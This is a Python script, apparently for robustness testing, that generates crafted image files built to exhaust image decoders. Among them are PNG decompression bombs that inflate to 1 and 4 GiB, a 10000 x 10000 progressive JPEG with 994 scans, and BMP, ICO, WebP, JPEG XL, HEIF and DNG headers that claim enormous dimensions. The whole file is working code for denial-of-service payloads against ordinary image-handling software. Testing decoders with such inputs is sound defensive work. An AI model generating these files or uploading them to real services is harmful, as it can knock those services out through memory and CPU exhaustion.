#!/usr/bin/env python3
"""Writes small crafted pictures whose headers or data would make a decoder
work far beyond what their size suggests, into the folder given:

  progressive_994_scans.jpg  10000 x 10000 progressive JPEG, 994 scans, ~0.7 MB
  inflates_1gib_1x1.png      1 x 1 PNG whose picture data inflates to 1 GiB (~1 MB)
  inflates_4gib_1x1.png      the same inflating to 4 GiB (~4 MB)
  sparse_8gb.jpg             a sparse 8 GB file starting with a JPEG marker
                             (left out with --no-huge)
  ico_png_12000.ico          an icon holding a 12000 x 12000 PNG
  bmp_92mp_short.bmp         uncompressed BMP claiming 92 megapixels in 72 bytes
  bmp_17mp_rle.bmp           RLE8 BMP claiming 17 megapixels in a few bytes
  webp_16384.webp            extended WebP whose canvas is 16384 x 16384 (~40 bytes)
  jxl_60000.jxl              JPEG XL code stream header claiming 60000 x 60000
  heic_60000.heic            HEIF boxes claiming a 60000 x 60000 picture
  dng_60000.dng              DNG whose sensor picture claims 60000 x 60000
"""
import os
import struct
import sys
import zlib


class BitWriter:
    """Entropy-coded JPEG data: bits high first, 0xFF bytes stuffed."""

    def __init__(self):
        self.out = bytearray()
        self.acc = 0
        self.count = 0

    def put(self, value, bits):
        for i in range(bits - 1, -1, -1):
            self.acc = (self.acc << 1) | ((value >> i) & 1)
            self.count += 1
            if self.count == 8:
                self._emit(self.acc)
                self.acc = 0
                self.count = 0

    def zeros(self, bits):
        """Many zero bits at once (the DC scan)."""
        while self.count and bits:
            self.put(0, 1)
            bits -= 1
        self.out += bytes(bits // 8)
        self.put(0, bits % 8)

    def _emit(self, byte):
        self.out.append(byte)
        if byte == 0xFF:
            self.out.append(0)

    def finish(self):
        if self.count:
            self.put((1 << (8 - self.count)) - 1, 8 - self.count)  # pad with ones
        return bytes(self.out)


def segment(marker, payload):
    return bytes([0xFF, marker]) + struct.pack(">H", len(payload) + 2) + payload


def progressive_jpeg(side=10000, scans=994):
    """One DC scan of all three components, then single-component AC scans
    that each cover every block with a few end-of-band runs: tiny scans that
    each make the decoder walk the whole coefficient buffer."""
    blocks = ((side + 7) // 8) ** 2
    data = bytearray(b"\xFF\xD8")
    data += segment(0xDB, bytes([0]) + bytes([1] * 64))
    data += segment(0xC2, struct.pack(">BHHB", 8, side, side, 3) +
                    b"".join(bytes([c, 0x11, 0]) for c in (1, 2, 3)))
    # DC table 0: one code "0" for difference category 0.
    data += segment(0xC4, bytes([0x00]) + bytes([1] + [0] * 15) + bytes([0]))
    # AC table 0: one code "0" for an end-of-band run of 2^14 + 14 bits.
    data += segment(0xC4, bytes([0x10]) + bytes([1] + [0] * 15) + bytes([0xE0]))
    data += segment(0xDA, bytes([3, 1, 0x00, 2, 0x00, 3, 0x00, 0, 0, 0]))
    dc = BitWriter()
    dc.zeros(3 * blocks)
    data += dc.finish()
    for i in range(scans - 1):
        component = 1 + i % 3
        data += segment(0xDA, bytes([1, component, 0x00, 1, 63, 0]))
        ac = BitWriter()
        # Runs of 2^14 + 14 extra bits (16384 .. 32767 blocks), spread evenly.
        count = -(-blocks // 32767)
        for r in range(count):
            run = blocks // count + (1 if r < blocks % count else 0)
            ac.put(0, 1)
            ac.put(run - (1 << 14), 14)
        data += ac.finish()
    return bytes(data + b"\xFF\xD9")


def chunk(kind, payload):
    return (struct.pack(">I", len(payload)) + kind + payload +
            struct.pack(">I", zlib.crc32(kind + payload) & 0xFFFFFFFF))


def png(width, height, colour_type, depth, idat):
    out = b"\x89PNG\r\n\x1a\n"
    out += chunk(b"IHDR", struct.pack(">IIBBBBB", width, height, depth, colour_type, 0, 0, 0))
    for start in range(0, len(idat), 1 << 16):
        out += chunk(b"IDAT", idat[start:start + (1 << 16)])
    return out + chunk(b"IEND", b"")


def zeros_stream(total_mib):
    """A zlib stream of total_mib MiB of zero bytes, built from one
    compressed MiB repeated (its matches reach back only into zeros)."""
    raw = zlib.compressobj(9, zlib.DEFLATED, -15)
    one = raw.compress(bytes(1 << 20)) + raw.flush(zlib.Z_SYNC_FLUSH)
    # A fresh stream's first block starts with a literal, so every copy
    # decodes alone; the closing block is an empty fixed-Huffman final block.
    total = total_mib << 20
    adler = ((total % 65521) << 16) | 1
    return b"\x78\xda" + one * total_mib + b"\x03\x00" + struct.pack(">I", adler)


def inflating_png(total_mib):
    return png(1, 1, 2, 8, zeros_stream(total_mib))


def ico_with_png(side=12000):
    compressor = zlib.compressobj(9)
    row = bytes(side + 1)
    idat = b"".join(compressor.compress(row) for _ in range(side)) + compressor.flush()
    inner = png(side, side, 0, 8, idat)
    header = struct.pack("<HHH", 0, 1, 1)
    entry = struct.pack("<BBBBHHII", 0, 0, 0, 0, 1, 32, len(inner), 6 + 16)
    return header + entry + inner


def bmp(width, height, bits, compression, pixel_data):
    colours = 2 if bits <= 8 else 0
    info = struct.pack("<IiiHHIIiiII", 40, width, height, 1, bits, compression, len(pixel_data),
                       2835, 2835, colours, 0)
    palette = bytes(4 * colours)
    offset = 14 + len(info) + len(palette)
    return (b"BM" + struct.pack("<IHHI", offset + len(pixel_data), 0, 0, offset) + info + palette +
            pixel_data)


def webp_canvas(side=16384):
    vp8x = struct.pack("<I", 0) + (side - 1).to_bytes(3, "little") + (side - 1).to_bytes(3, "little")
    body = b"WEBP" + b"VP8X" + struct.pack("<I", len(vp8x)) + vp8x
    return b"RIFF" + struct.pack("<I", len(body)) + body


class LsbBits:
    """JPEG XL header bits: each field's low bit first."""

    def __init__(self):
        self.value = 0
        self.count = 0

    def put(self, value, bits):
        self.value |= value << self.count
        self.count += bits

    def finish(self):
        return self.value.to_bytes((self.count + 7) // 8 + 8, "little")


def jxl_header(side=60000):
    bits = LsbBits()
    bits.put(0, 1)  # not small
    bits.put(2, 2)  # ysize - 1 in 18 bits
    bits.put(side - 1, 18)
    bits.put(0, 3)  # no ratio: xsize follows
    bits.put(2, 2)
    bits.put(side - 1, 18)
    bits.put(1, 1)  # image metadata: all default
    return b"\xFF\x0A" + bits.finish()


def box(kind, payload):
    return struct.pack(">I", 8 + len(payload)) + kind + payload


def full_box(kind, version, payload):
    return box(kind, bytes([version, 0, 0, 0]) + payload)


def heif_claim(side=60000):
    ftyp = box(b"ftyp", b"heic" + struct.pack(">I", 0) + b"mif1heic")
    hdlr = full_box(b"hdlr", 0, bytes(4) + b"pict" + bytes(12) + b"\0")
    pitm = full_box(b"pitm", 0, struct.pack(">H", 1))
    infe = full_box(b"infe", 2, struct.pack(">HH", 1, 0) + b"hvc1" + b"\0")
    iinf = full_box(b"iinf", 0, struct.pack(">H", 1) + infe)
    hvcc = box(b"hvcC", bytes([1]) + bytes(21) + bytes([0]))
    ispe = full_box(b"ispe", 0, struct.pack(">II", side, side))
    ipco = box(b"ipco", hvcc + ispe)
    ipma = full_box(b"ipma", 0, struct.pack(">IHB", 1, 1, 2) + bytes([0x81, 0x02]))
    iprp = box(b"iprp", ipco + ipma)
    data = bytes(16)

    def meta_with(offset):
        iloc = full_box(b"iloc", 0, bytes([0x44, 0x00]) + struct.pack(">HHHHII", 1, 1, 0, 1, offset, len(data)))
        return full_box(b"meta", 0, hdlr + pitm + iloc + iinf + iprp)

    meta = meta_with(0)
    offset = len(ftyp) + len(meta) + 8
    return ftyp + meta_with(offset) + box(b"mdat", data)


def dng_claim(side=60000):
    """Little-endian TIFF: one IFD of a 16-bit colour filter array picture."""
    entries = [
        (254, 4, 1, 0),  # NewSubFileType: the main picture
        (256, 4, 1, side),
        (257, 4, 1, side),
        (258, 3, 1, 16),
        (259, 3, 1, 1),
        (262, 3, 1, 32803),  # colour filter array
        (273, 4, 1, 0),  # strip offset, filled below
        (277, 3, 1, 1),
        (278, 4, 1, side),
        (279, 4, 1, min(side * side * 2, 0xFFFFFFFF)),
        (33421, 3, 2, 2 | 2 << 16),
        (33422, 1, 4, 0x02010100),
        (50706, 1, 4, 0x00000401),  # DNG 1.4
    ]
    ifd_size = 2 + 12 * len(entries) + 4
    data_offset = 8 + ifd_size
    out = bytearray(b"II*\0" + struct.pack("<I", 8) + struct.pack("<H", len(entries)))
    for tag, kind, count, value in entries:
        if tag == 273:
            value = data_offset
        packed = struct.pack("<HH", value, 0) if kind == 3 and count == 1 else struct.pack("<I", value)
        out += struct.pack("<HHI", tag, kind, count) + packed
    out += struct.pack("<I", 0) + bytes(64)
    return bytes(out)


def main():
    if len(sys.argv) < 2:
        sys.exit(__doc__)
    folder = sys.argv[1]
    os.makedirs(folder, exist_ok=True)
    files = {
        "progressive_994_scans.jpg": progressive_jpeg(),
        "inflates_1gib_1x1.png": inflating_png(1024),
        "inflates_4gib_1x1.png": inflating_png(4096),
        "ico_png_12000.ico": ico_with_png(),
        "bmp_92mp_short.bmp": bmp(9592, 9592, 24, 0, bytes(18)),
        # End of line, end of bitmap: the whole 17-megapixel picture in 4 bytes.
        "bmp_17mp_rle.bmp": bmp(4123, 4123, 8, 1, b"\x00\x00\x00\x01"),
        "webp_16384.webp": webp_canvas(),
        "jxl_60000.jxl": jxl_header(),
        "heic_60000.heic": heif_claim(),
        "dng_60000.dng": dng_claim(),
    }
    for name, data in files.items():
        with open(os.path.join(folder, name), "wb") as out:
            out.write(data)
    if "--no-huge" not in sys.argv:
        with open(os.path.join(folder, "sparse_8gb.jpg"), "wb") as out:
            out.write(b"\xFF\xD8\xFF")
            out.truncate(8 << 30)
    for name in sorted(os.listdir(folder)):
        print(name, os.path.getsize(os.path.join(folder, name)))


if __name__ == "__main__":
    main()
